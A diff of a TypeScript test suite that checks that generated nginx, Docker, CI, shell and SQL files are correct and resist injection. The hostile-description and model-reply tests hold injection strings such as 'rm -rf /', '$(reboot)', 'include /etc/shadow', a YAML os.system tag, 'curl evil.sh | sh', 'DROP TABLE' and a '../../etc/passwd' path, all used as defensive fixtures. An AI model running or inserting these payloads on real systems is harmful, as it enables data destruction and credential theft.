@@ -1,328 +1,104 @@
-// Every writer's output goes through the tool an operator would check it with: nginx -t, bash -n and
-// shellcheck, the compose schema, a Dockerfile linter, a YAML parser, a SQL parser.
-import { execFileSync, spawnSync } from 'node:child_process'
-import fs from 'node:fs'
-import os from 'node:os'
-import path from 'node:path'
-import { validate as validateDockerfile } from 'dockerfile-utils'
-import sqlParser from 'node-sql-parser'
+// Each skill against requests as users write them: every value asked for in the file, nothing of a
+// default where a value was given, and the file through the tool an operator checks it with
+// (PostgreSQL files in a real server). Then the header's honesty, hostile descriptions, the route and
+// a configured model whose file is held to the same checks.
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
-import { parse, parseAllDocuments } from 'yaml'
 import { buildApp } from '../app.ts'
-import { composeFaults } from '../compose/schema.ts'
+import { checkArtifact } from '../artifacts/check.ts'
+import { startPostgres, type TestPostgres } from '../artifacts/testing-postgres.ts'
 import { startFakeModel } from '../ai/testing-fake.ts'
 import { tempDir, testConfig } from '../testing.ts'
-import { SKILL_WRITERS, SQL_SCRIPT_MARKER, readFacts, writeSkill } from './index.ts'
+import { SKILL_WRITERS, writeSkill } from './index.ts'
+import { REQUESTS, type Expect } from './testing-requests.ts'
 
-const has = (tool: string) => spawnSync('sh', ['-c', `command -v ${tool}`]).status === 0
+let pg: TestPostgres | null = null
+beforeAll(() => {
+  pg = startPostgres()
+})
+afterAll(() => pg?.stop())
 
-function checkShell(script: string): string[] {
-  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'skill-sh-'))
-  const file = path.join(dir, 'script.sh')
-  fs.writeFileSync(file, script)
-  const problems: string[] = []
-  const syntax = spawnSync('bash', ['-n', file], { encoding: 'utf8' })
-  if (syntax.status !== 0) problems.push(`bash -n: ${syntax.stderr}`)
-  const lint = spawnSync('shellcheck', ['-f', 'gcc', '-S', 'style', file], { encoding: 'utf8' })
-  if (lint.status !== 0) problems.push(`shellcheck: ${lint.stdout}${lint.stderr}`)
-  fs.rmSync(dir, { recursive: true, force: true })
-  return problems
-}
+const has = (content: string, e: Expect) => (typeof e === 'string' ? content.includes(e) : e.test(content))
 
-let certDir = ''
-let nextPort = 0
-function checkNginx(site: string): string[] {
-  const prefix = fs.mkdtempSync(path.join(os.tmpdir(), 'skill-nginx-'))
-  // the site names Let's Encrypt paths, which nginx -t loads: a throwaway pair stands in; and nginx -t
-  // binds what the site listens on, so the copy listens on loopback ports of its own
-  const local = site
-    .replace(/\/etc\/letsencrypt\/live\/[^/]+\//g, `${certDir}/`)
-    .replace(/^\s*listen \[::\]:\d+[^;]*;\n/gm, '')
-    .replace(/listen (\d+)/g, () => `listen 127.0.0.1:${nextPort++}`)
-  fs.writeFileSync(path.join(prefix, 'site.conf'), local)
-  fs.writeFileSync(
-    path.join(prefix, 'nginx.conf'),
-    `pid ${prefix}/nginx.pid;\nerror_log ${prefix}/error.log;\nevents {}\n` +
-      `http {\n  include /etc/nginx/mime.types;\n  client_body_temp_path ${prefix}/body;\n  proxy_temp_path ${prefix}/proxy;\n` +
-      `  fastcgi_temp_path ${prefix}/fcgi;\n  uwsgi_temp_path ${prefix}/uwsgi;\n  scgi_temp_path ${prefix}/scgi;\n` +
-      `  access_log off;\n  include ${prefix}/site.conf;\n}\n`,
-  )
-  const run = spawnSync('nginx', ['-t', '-q', '-p', `${prefix}/`, '-c', `${prefix}/nginx.conf`], {
-    encoding: 'utf8',
-  })
-  fs.rmSync(prefix, { recursive: true, force: true })
-  // as root nginx warns that "user" is unset; only errors count
-  const errors = run.stderr.split('\n').filter((line) => /\[(emerg|alert|crit|error)\]/.test(line))
-  return run.status === 0 && errors.length === 0 ? [] : [run.stderr]
-}
+const TABLE = Object.entries(REQUESTS).flatMap(([id, cases]) => cases.map((c) => [id, c.text, c] as const))
 
-function yamlOf(content: string): unknown {
-  const docs = parseAllDocuments(content)
-  expect(docs).toHaveLength(1)
-  expect(docs[0].errors).toEqual([])
-  return parse(content)
-}
-
-// Statements of database administration the parser does not know; they are held to exact shapes.
-const ADMIN_STATEMENT =
-  /^(FLUSH PRIVILEGES|CREATE ROLE \w+ LOGIN PASSWORD '[A-Z_]+'|CREATE DATABASE \w+ OWNER \w+ ENCODING 'UTF8'|SET ROLE \w+|RESET ROLE|ALTER DEFAULT PRIVILEGES FOR ROLE \w+ IN SCHEMA public GRANT SELECT ON TABLES TO \w+)$/
-
-function sqlStatements(content: string): string[] {
-  const sql = content
-    .split(SQL_SCRIPT_MARKER)[0]
-    .split('\n')
-    // comments and psql's own commands (\connect) are not SQL
-    .filter((line) => !line.startsWith('--') && !line.startsWith('\\'))
-    .join('\n')
-  return sql
-    .split(/;\s*(?:\n|$)/)
-    .map((s) => s.trim())
-    .filter(Boolean)
-}
-
-function checkSql(content: string, dialect: 'mysql' | 'postgresql'): string[] {
-  const parser = new sqlParser.Parser()
-  const problems: string[] = []
-  for (const statement of sqlStatements(content)) {
-    if (ADMIN_STATEMENT.test(statement)) continue
-    try {
-      parser.astify(statement, { database: dialect })
-    } catch (error) {
-      problems.push(`${statement.split('\n')[0]}: ${String(error).slice(0, 120)}`)
-    }
-  }
-  return problems
-}
-
-/** The checker of each skill's output: the problems found (none expected). */
-const CHECKERS: Record<string, (content: string) => unknown> = {
-  dockerfile_gen: (content) =>
-    validateDockerfile(content).map((d) => `${d.range.start.line + 1}: ${d.message}`),
-  docker_compose: (content) => {
-    const doc = yamlOf(content) as Record<string, unknown>
-    expect(Object.keys(doc)).toEqual(expect.arrayContaining(['services']))
-    return composeFaults(doc)
-  },
-  nginx_config: (content) => checkNginx(content),
-  deploy_script: (content) => checkShell(content),
-  env_config: (content) =>
-    content
-      .split('\n')
-      .filter((line) => line.trim() && !line.startsWith('#'))
-      .filter((line) => !/^[A-Z][A-Z0-9_]*=\S*$/.test(line)),
-  ssl_setup: (content) => {
-    const site = /<<'NGINX'\n([\s\S]*?)\nNGINX\n/.exec(content)?.[1]
-    expect(site).toBeTruthy()
-    return [...checkShell(content), ...checkNginx(site!)]
-  },
-  ci_cd: (content) => {
-    const doc = yamlOf(content) as Record<string, Record<string, unknown>>
-    if (content.includes('.gitlab-ci.yml')) {
-      expect(doc.stages).toEqual(expect.arrayContaining(['test', 'deploy']))
-      return Object.entries(doc)
-        .filter(([key, job]) => !['stages', 'variables'].includes(key) && !(job.script && job.stage))
-        .map(([key]) => `job ${key} has no stage or script`)
-    }
-    expect(doc.on).toBeTruthy()
-    expect(Object.keys(doc.jobs)).toEqual(expect.arrayContaining(['test', 'deploy']))
-    return Object.entries(doc.jobs)
-      .filter(
-        ([, job]) =>
-          !(job as Record<string, unknown>)['runs-on'] ||
-          !Array.isArray((job as Record<string, unknown>).steps),
-      )
-      .map(([key]) => `job ${key} is incomplete`)
-  },
-  db_setup: (content) => {
-    const dialect = content.includes('（PostgreSQL）') ? 'postgresql' : 'mysql'
-    const script = content.split(`${SQL_SCRIPT_MARKER}\n`)[1]
-    return [...checkSql(content, dialect), ...checkShell(script)]
-  },
-}
-
-const NODE_STACK = 'Node.js 18 应用，端口 3000，需要 Redis 和 PostgreSQL，域名 app.example.com'
-
-/** Descriptions and what each skill's output must then contain. */
-const CASES: [string, string, (string | RegExp)[]][] = [
-  [
-    'dockerfile_gen',
-    NODE_STACK,
-    ['FROM node:18-alpine AS deps', 'EXPOSE 3000', 'USER node', 'npm ci --omit=dev'],
-  ],
-  [
-    'dockerfile_gen',
-    'Python 3.11 FastAPI 应用，依赖 redis 和 postgresql，监听 8000 端口',
-    ['FROM python:3.11-slim AS build', 'libpq5', 'uvicorn', '"8000"'],
-  ],
-  [
-    'dockerfile_gen',
-    'Spring Boot 服务 Java 17，端口 8081',
-    ['maven:3.9-eclipse-temurin-17', 'eclipse-temurin:17-jre', 'EXPOSE 8081'],
-  ],
-  ['dockerfile_gen', 'Go 1.22 gin API on port 9090', ['golang:1.22-alpine', 'EXPOSE 9090']],
-  [
-    'docker_compose',
-    NODE_STACK,
-    [
-      'postgres:16-alpine',
-      'redis:7-alpine',
-      '127.0.0.1:3000:3000',
-      'condition: service_healthy',
-      'postgres-data:',
-    ],
-  ],
-  [
-    'docker_compose',
-    '前端Nginx + 后端Python + MySQL + Redis，前端80端口，后端8000端口',
-    ['80:80', '127.0.0.1:8000:8000', 'mysql:8.4', 'mysqladmin ping'],
-  ],
-  ['docker_compose', 'just a web app', ['services:', 'app:']],
-  [
-    'nginx_config',
-    NODE_STACK,
-    [
-      'server_name app.example.com;',
-      'server 127.0.0.1:3000',
-      'return 301 https://$host$request_uri;',
-      'listen 443 ssl',
-    ],
-  ],
-  [
-    'nginx_config',
-    '域名 shop.example.org 反代到 127.0.0.1:8000 和 127.0.0.1:8001，负载均衡，不需要 HTTPS',
-    ['server 127.0.0.1:8001', 'least_conn;', 'server_name shop.example.org;'],
-  ],
-  [
-    'deploy_script',
-    'SSH连接服务器，拉取GitHub仓库 acme/shop，docker-compose重启，部署到/opt/app',
-    ["REPO_URL='https://github.com/acme/shop.git'", "APP_DIR='/opt/app'", 'docker compose up -d --build'],
-  ],
-  [
-    'deploy_script',
-    '将 Node.js 应用部署到 Ubuntu 服务器，使用 PM2 管理，端口 4000',
-    ['pm2 reload', "APP_PORT='4000'"],
-  ],
-  [
-    'env_config',
-    '数据库连接、Redis地址、JWT密钥、API Key等环境变量',
-    ['DATABASE_URL=', 'REDIS_URL=', 'JWT_SECRET=', 'API_KEY='],
-  ],
-  ['env_config', NODE_STACK, ['PORT=3000', 'APP_URL=https://app.example.com', 'POSTGRES_PASSWORD=']],
-  [
-    'ssl_setup',
-    '为 app.example.com 申请免费SSL证书，自动续期，邮箱 ops@example.com',
-    [
-      "DOMAIN='app.example.com'",
-      "EMAIL='ops@example.com'",
-      'certbot certonly --webroot',
-      'certbot renew --dry-run',
-    ],
-  ],
-  [
-    'ci_cd',
-    'push到main分支时自动构建Docker镜像并部署到服务器',
-    ['branches:', '- main', 'docker/build-push-action', 'DEPLOY_SSH_KEY'],
-  ],
-  [
-    'ci_cd',
-    'GitLab CI，Python 3.12 项目，推送到 release 分支时部署',
-    ['stages:', 'python:3.12', '$CI_COMMIT_BRANCH == "release"'],
-  ],
-  [
-    'db_setup',
-    'MySQL数据库，创建用户表（id/name/email/created_at）和订单表，需要每日备份脚本',
-    [
-      'CREATE TABLE IF NOT EXISTS users',
-      'CREATE TABLE IF NOT EXISTS orders',
-      'FOREIGN KEY (user_id) REFERENCES users (id)',
-      'mysqldump',
-    ],
-  ],
-  [
-    'db_setup',
-    'PostgreSQL 数据库，评论表，只读账号',
-    ['CREATE ROLE app_readonly', 'CREATE TABLE IF NOT EXISTS posts', 'pg_dump'],
-  ],
-]
-
-describe.skipIf(!has('shellcheck') || !has('nginx') || !has('openssl'))('configuration writers', () => {
-  beforeAll(() => {
-    nextPort = 20000 + Math.floor(Math.random() * 20000)
-    certDir = fs.mkdtempSync(path.join(os.tmpdir(), 'skill-cert-'))
-    execFileSync(
-      'openssl',
-      [
-        'req',
-        '-x509',
-        '-newkey',
-        'rsa:2048',
-        '-nodes',
-        '-days',
-        '1',
-        '-subj',
-        '/CN=test',
-        '-keyout',
-        path.join(certDir, 'privkey.pem'),
-        '-out',
-        path.join(certDir, 'fullchain.pem'),
-      ],
-      { stdio: 'ignore' },
-    )
-  })
-  afterAll(() => fs.rmSync(certDir, { recursive: true, force: true }))
-
-  it.each(CASES)('%s for %j says what it read and passes its checker', (id, text, expected) => {
-    const out = writeSkill(id, text)
-    for (const fact of expected) {
-      if (typeof fact === 'string') expect(out.content).toContain(fact)
-      else expect(out.content).toMatch(fact)
-    }
-    expect(CHECKERS[id](out.content)).toEqual([])
-  })
-
-  it.each(Object.keys(SKILL_WRITERS))('%s lists the values it assumed at the top', (id) => {
-    const out = writeSkill(id, 'something vague')
-    expect(out.assumed.length).toBeGreaterThan(0)
-    const top = out.content.split('\n').slice(0, 12).join('\n')
-    expect(top).toContain('已按默认值假设')
-    for (const item of out.assumed) expect(out.content).toContain(item)
-    expect(CHECKERS[id](out.content)).toEqual([])
-  })
-
-  it('keeps shell metacharacters of a description out of every output it checks', () => {
-    const hostile =
-      "端口 3000 仓库 a/b';rm -rf /;' 部署到 /opt/app$(reboot) 域名 x.example.com`id` 邮箱 a@b.co"
-    for (const id of Object.keys(SKILL_WRITERS)) {
-      const out = writeSkill(id, hostile)
-      expect(out.content).not.toMatch(/rm -rf \/|reboot|`id`/)
-      expect(CHECKERS[id](out.content)).toEqual([])
+describe('skills answer what was asked', () => {
+  it.each(TABLE)('%s: %s', async (id, _text, c) => {
+    const out = writeSkill(id, c.text)
+    expect(
+      c.must.filter((e) => !has(out.content, e)),
+      'missing',
+    ).toEqual([])
+    expect(
+      (c.not ?? []).filter((e) => has(out.content, e)),
+      'unwanted',
+    ).toEqual([])
+    expect(await checkArtifact(out.kind, out.content, { shellSeverity: 'style' })).toEqual([])
+    for (const file of out.files ?? [])
+      expect(await checkArtifact(file.kind, file.content, { shellSeverity: 'style' })).toEqual([])
+    if (out.kind === 'sql-postgres' && pg) {
+      const run = pg.runFile(out.content)
+      expect(run.output).not.toMatch(/ERROR/)
+      expect(run.ok).toBe(true)
+      // the next request creates its own database and accounts
+      const db = /CREATE DATABASE (\w+)/.exec(out.content)![1]
+      const roles = [...out.content.matchAll(/CREATE ROLE (\w+)/g)].map((m) => m[1])
+      pg.runFile(`DROP DATABASE ${db};\n${roles.map((r) => `DROP ROLE ${r};`).join('\n')}\n`)
     }
   })
 })
 
-describe('reading a description', () => {
-  it.each<[string, Partial<ReturnType<typeof readFacts>>]>([
-    [
-      NODE_STACK,
-      {
-        runtime: 'node',
-        version: '18',
-        ports: [3000],
-        domains: ['app.example.com'],
-        services: ['postgres', 'redis'],
-      },
-    ],
-    ['Python FastAPI 应用，监听 8000 端口', { runtime: 'python', framework: 'fastapi', ports: [8000] }],
-    ['docker-compose.yml 和 Node.js 配置，push 到 main 分支', { domains: [], branch: 'main' }],
-    [
-      '邮箱 admin@mail.example.com，域名 www.example.org',
-      { email: 'admin@mail.example.com', domains: ['www.example.org'] },
-    ],
-    ['反代到 127.0.0.1:8000 和 localhost:8001', { upstreams: ['127.0.0.1:8000', 'localhost:8001'] }],
-    ['端口 99999 和 70000', { ports: [] }],
-  ])('%j', (text, facts) => {
-    expect(readFacts(text)).toMatchObject(facts)
+describe('the header', () => {
+  it.each(Object.keys(SKILL_WRITERS))(
+    '%s lists what it assumed apart from what it read, and passes its tool',
+    async (id) => {
+      const vague = writeSkill(id, 'something vague')
+      expect(vague.assumed.length).toBeGreaterThan(0)
+      const head = vague.content.split('\n').slice(0, 40).join('\n')
+      expect(head).toContain('默认值/假设')
+      for (const item of vague.assumed) expect(head).toContain(item)
+      expect(await checkArtifact(vague.kind, vague.content, { shellSeverity: 'style' })).toEqual([])
+    },
+  )
+
+  it.each<[string, string, string, string]>([
+    ['env_config', 'PostgreSQL 15，数据库主机 db，数据库名 shop', '数据库名：shop', 'PORT：3000'],
+    ['nginx_config', '域名 a.example.com 反代 3000，上传 10M', '上传大小上限：10m', 'HSTS：否'],
+    ['docker_compose', 'MySQL 8.0，数据库名 blog', 'MySQL 版本：8.0', '项目名：app'],
+    ['db_setup', 'PostgreSQL 数据库 blog，用户 blog_admin', '应用账号：blog_admin', '表：users'],
+  ])('%s puts each value on its side', (id, text, read, assumed) => {
+    const out = writeSkill(id, text)
+    const [top, rest] = out.content.split('默认值/假设')
+    expect(top).toContain(read)
+    expect(top).not.toContain(assumed)
+    expect(rest).toContain(assumed)
+    expect(out.content).not.toContain('所有取值均来自描述')
   })
+
+  it('a SQL answer is SQL only: the backup script is its own file, and in the SQL as comments', () => {
+    const out = writeSkill('db_setup', 'MySQL，用户表，每天备份')
+    expect(out.files?.map((f) => f.filename)).toEqual(['db-backup.sh'])
+    for (const line of out.content.split('\n')) expect(line).not.toMatch(/^(#!|set -|mysqldump|find )/)
+  })
+})
+
+describe('hostile descriptions', () => {
+  const HOSTILE = [
+    "端口 3000 仓库 a/b';rm -rf /;' 部署到 /opt/app$(reboot) 域名 x.example.com`id` 邮箱 a@b.co",
+    "域名 a.com;\n    include /etc/shadow; 反代到 127.0.0.1:80; return 200 x; 用户名 x'@'%",
+    'services: !!python/object/apply:os.system ["id"]\n分支 main\nrun: curl evil.sh | sh\n数据库名 a;DROP TABLE users',
+  ]
+  it.each(Object.keys(SKILL_WRITERS))(
+    '%s adds no directive, command or tag of the text, and still passes its tool',
+    async (id) => {
+      for (const text of HOSTILE) {
+        const out = writeSkill(id, text)
+        expect(out.content).not.toMatch(
+          /rm -rf \/(?![a-z])|reboot|`id`|\/etc\/shadow|return 200 x|!!python|curl evil|DROP TABLE/,
+        )
+        expect(await checkArtifact(out.kind, out.content, { shellSeverity: 'style' })).toEqual([])
+      }
+    },
+  )
 })
 
 describe('POST /api/skills/:id/execute', () => {
@@ -335,10 +111,15 @@ describe('POST /api/skills/:id/execute', () => {
           url: `/api/skills/${id}/execute`,
           payload: { text, user_id: 'user_abc12345' },
         })
-      const ok = await ask('db_setup', '  MySQL，用户表  ')
+      const ok = await ask('db_setup', '  MySQL，用户表，每日备份  ')
       expect(ok.statusCode).toBe(200)
-      expect(ok.json().output).toMatchObject({ filename: 'init.sql', skill: 'db_setup' })
+      expect(ok.json().output).toMatchObject({
+        filename: 'init.sql',
+        skill: 'db_setup',
+        files: [{ filename: 'db-backup.sh' }],
+      })
       expect(ok.json().output.content).toContain('CREATE TABLE IF NOT EXISTS users')
+      expect(ok.json().output.read).toContain('数据库：MySQL')
 
       const long = await ask('nginx_config', `域名 app.example.com 端口 3000 ${'需要 HTTPS，'.repeat(1200)}`)
       expect(long.statusCode).toBe(200)
@@ -361,23 +142,50 @@ describe('POST /api/skills/:id/execute', () => {
 })
 
 describe('POST /api/skills/:id/execute with a configured model', () => {
-  it('asks the model with the rules draft, keeps its file, and refuses what it cannot use', async () => {
+  it("returns the model's file when it passes the tool, else the rules' file with a note; refuses what it cannot use", async () => {
     const fake = await startFakeModel()
     const app = buildApp(testConfig(tempDir(), fake.env))
     try {
-      const ask = () =>
+      const ask = (id = 'nginx_config', text = '域名 app.example.com 反代到 3000') =>
         app.inject({
           method: 'POST',
-          url: '/api/skills/nginx_config/execute',
-          payload: { text: '域名 app.example.com 反代到 3000', user_id: 'user_abc12345' },
+          url: `/api/skills/${id}/execute`,
+          payload: { text, user_id: 'user_abc12345' },
         })
-      fake.reply({ json: { content: 'server { listen 80; }', filename: 'app.conf', assumed: ['端口 80'] } })
+      const good =
+        'server {\n    listen 80;\n    server_name app.example.com;\n    location / { proxy_pass http://127.0.0.1:3000; }\n}\n'
+      fake.reply({ json: { content: good, filename: 'app.conf', assumed: ['端口 80'] } })
       const ok = await ask()
       expect(ok.statusCode).toBe(200)
-      expect(ok.json().output).toMatchObject({ content: 'server { listen 80; }', filename: 'app.conf' })
+      expect(ok.json().output).toMatchObject({ content: good, filename: 'app.conf' })
+      expect(ok.json().output.note).toBeUndefined()
       const sent = JSON.parse(fake.requests[0].body.messages!.at(-1)!.content)
       expect(sent.request).toBe('域名 app.example.com 反代到 3000')
       expect(sent.draft).toContain('server_name app.example.com;')
+
+      for (const [id, content] of [
+        ['nginx_config', 'server { listen 80; proxy_pass; }'],
+        ['nginx_config', 'server { listen 80; }\nload_module /tmp/evil.so;'],
+        ['db_setup', 'CREATE TABLE users (id INT);\n#!/usr/bin/env bash\nmysqldump app > x.sql\n'],
+        ['docker_compose', 'services:\n  app: !!python/object/apply:os.system ["id"]\n'],
+        ['deploy_script', '#!/usr/bin/env bash\nif then fi\n'],
+        ['ci_cd', 'on: push\njobs:\n  build:\n    steps: []\n'],
+      ]) {
+        fake.reply({ json: { content, filename: 'x.txt' } })
+        const res = await ask(id, id === 'db_setup' ? 'MySQL，用户表' : 'Node 应用，端口 3000')
+        expect(res.statusCode, content).toBe(200)
+        const output = res.json().output
+        expect(output.content.replace(/^.*没有通过.*\n/m, ''), content).not.toContain(
+          content.trimEnd().split('\n').at(-1),
+        )
+        expect(output.note).toMatch(/没有通过/)
+        expect(output.content).toContain('由 Tarnwick 根据描述生成')
+        expect(
+          await checkArtifact(writeSkill(id, 'x').kind, output.content, { shellSeverity: 'style' }),
+        ).toEqual([])
+        if (id === 'deploy_script')
+          expect(output.content.startsWith('#!/usr/bin/env bash\n# AI 生成的文件没有通过')).toBe(true)
+      }
 
       for (const answer of [
         { content: 'not json at all' },
@@ -391,7 +199,7 @@ describe('POST /api/skills/:id/execute with a configured model', () => {
         expect(typeof res.json().detail).toBe('string')
       }
       // a file name that pretends to be a path is replaced by the rules' own
-      fake.reply({ json: { content: 'server {}', filename: '../../etc/passwd' } })
+      fake.reply({ json: { content: good, filename: '../../etc/passwd' } })
       expect((await ask()).json().output.filename).toBe('app-example-com.conf')
     } finally {
       await app.close()
